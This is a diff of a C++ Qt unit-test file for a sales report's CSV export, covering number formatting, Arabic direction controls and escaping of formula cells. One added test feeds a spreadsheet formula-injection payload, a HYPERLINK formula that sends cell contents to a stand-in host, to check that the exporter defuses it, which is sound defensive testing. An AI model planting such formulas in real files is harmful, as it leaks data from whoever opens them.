@@ -95,10 +95,11 @@ private slots:
         const QStringList lines = csvLines(bytes);
         QCOMPARE(lines.value(0), QStringLiteral("Sales by Item Group,2024-01-01 to 2024-01-31"));
         QCOMPARE(lines.value(1), QStringLiteral("\"Group\",\"Net\",\"Share\",\"Day\""));
-        QCOMPARE(lines.value(2),
-            QStringLiteral("\"Food, \"\"hot\"\"\",\"EGP\u00A01,235\",\"12.5%\",\"5 Jan 2024\""));
-        QCOMPARE(lines.value(3), QStringLiteral("\"Drinks\",\"EGP\u00A0100\",\"\u2014\",\"6 Jan 2024\""));
-        QCOMPARE(lines.value(4), QStringLiteral("\"Total\",\"EGP\u00A01,335\",\"\",\"\""));
+        // Figures as numbers, days as "yyyy-MM-dd", a missing value blank: what the
+        // workbook holds too.
+        QCOMPARE(lines.value(2), QStringLiteral("\"Food, \"\"hot\"\"\",\"1235\",\"12.5\",\"2024-01-05\""));
+        QCOMPARE(lines.value(3), QStringLiteral("\"Drinks\",\"100\",\"\",\"2024-01-06\""));
+        QCOMPARE(lines.value(4), QStringLiteral("\"Total\",\"1335\",\"\",\"\""));
         QCOMPARE(lines.value(5), QStringLiteral("\"Voids are not included.\""));
         QCOMPARE(lines.size(), 7); // the last line end leaves an empty tail
 
@@ -225,6 +226,46 @@ private slots:
         QVERIFY(text.contains(QStringLiteral("1Jan2024-31Jan2024"))); // English month names
         QVERIFY(text.contains(foldedPdfText(*job.branchLabel)));
         QVERIFY(testsupport::pdfFonts(pdf).contains(QStringLiteral("Cairo")));
+        app::AppState::instance().setLanguage(QStringLiteral("en"));
+    }
+
+    // In Arabic the screen's money texts carry direction controls around "ج.م 88,210";
+    // the file holds numbers a spreadsheet reads, and a guest's formula as text.
+    void arabicCsvFiguresReadAsNumbers()
+    {
+        app::AppState::instance().setLanguage(QStringLiteral("ar"));
+        ReportExportJob job = salesJob();
+        job.arabic = true;
+        job.columns.push_back(ReportColumn { QStringLiteral("hour"), QStringLiteral("Hour"), ColType::hour });
+        job.rows[0]["net"] = 88210;
+        job.rows[0]["group"] = "=HYPERLINK(\"https://x.example/?d=\"&A1,\"click\")";
+        job.rows[0]["hour"] = 21;
+        job.rows[1]["hour"] = 9;
+        const QString shown = ReportExport::cellRows(job).value(0).value(1);
+        QVERIFY2(shown.contains(QChar(0x2066)), qPrintable(shown)); // the screen keeps its isolates
+        const QByteArray bytes = ReportExport::csvBytes(job);
+        if (const QByteArray keep = qgetenv("QUILLORA_KEEP_CSV"); !keep.isEmpty()) {
+            QFile out(QString::fromLocal8Bit(keep));
+            if (out.open(QIODevice::WriteOnly))
+                out.write(bytes);
+        }
+        const QString text = QString::fromUtf8(bytes);
+        for (const char16_t control : { 0x200E, 0x200F, 0x061C, 0x2066, 0x2067, 0x2068, 0x2069 })
+            QVERIFY2(!text.contains(QChar(control)), qPrintable(QString::number(control, 16)));
+        const QStringList lines = csvLines(bytes);
+        QCOMPARE(lines.value(2),
+            QStringLiteral("\"'=HYPERLINK(\"\"https://x.example/?d=\"\"&A1,\"\"click\"\")\",\"88210\",\"12.5\","
+                           "\"2024-01-05\",\"21\""));
+        for (int line : { 2, 3, 4 }) { // two rows and the total
+            QString money = lines.value(line).section(QLatin1Char(','), -4, -4);
+            if (line == 4)
+                money = lines.value(line).section(QLatin1Char(','), 1, 1);
+            money.remove(QLatin1Char('"'));
+            bool ok = false;
+            money.toDouble(&ok);
+            QVERIFY2(ok, qPrintable(lines.value(line)));
+        }
+        QCOMPARE(lines.value(4).section(QLatin1Char(','), 1, 1), QStringLiteral("\"88310\""));
         app::AppState::instance().setLanguage(QStringLiteral("en"));
     }
 
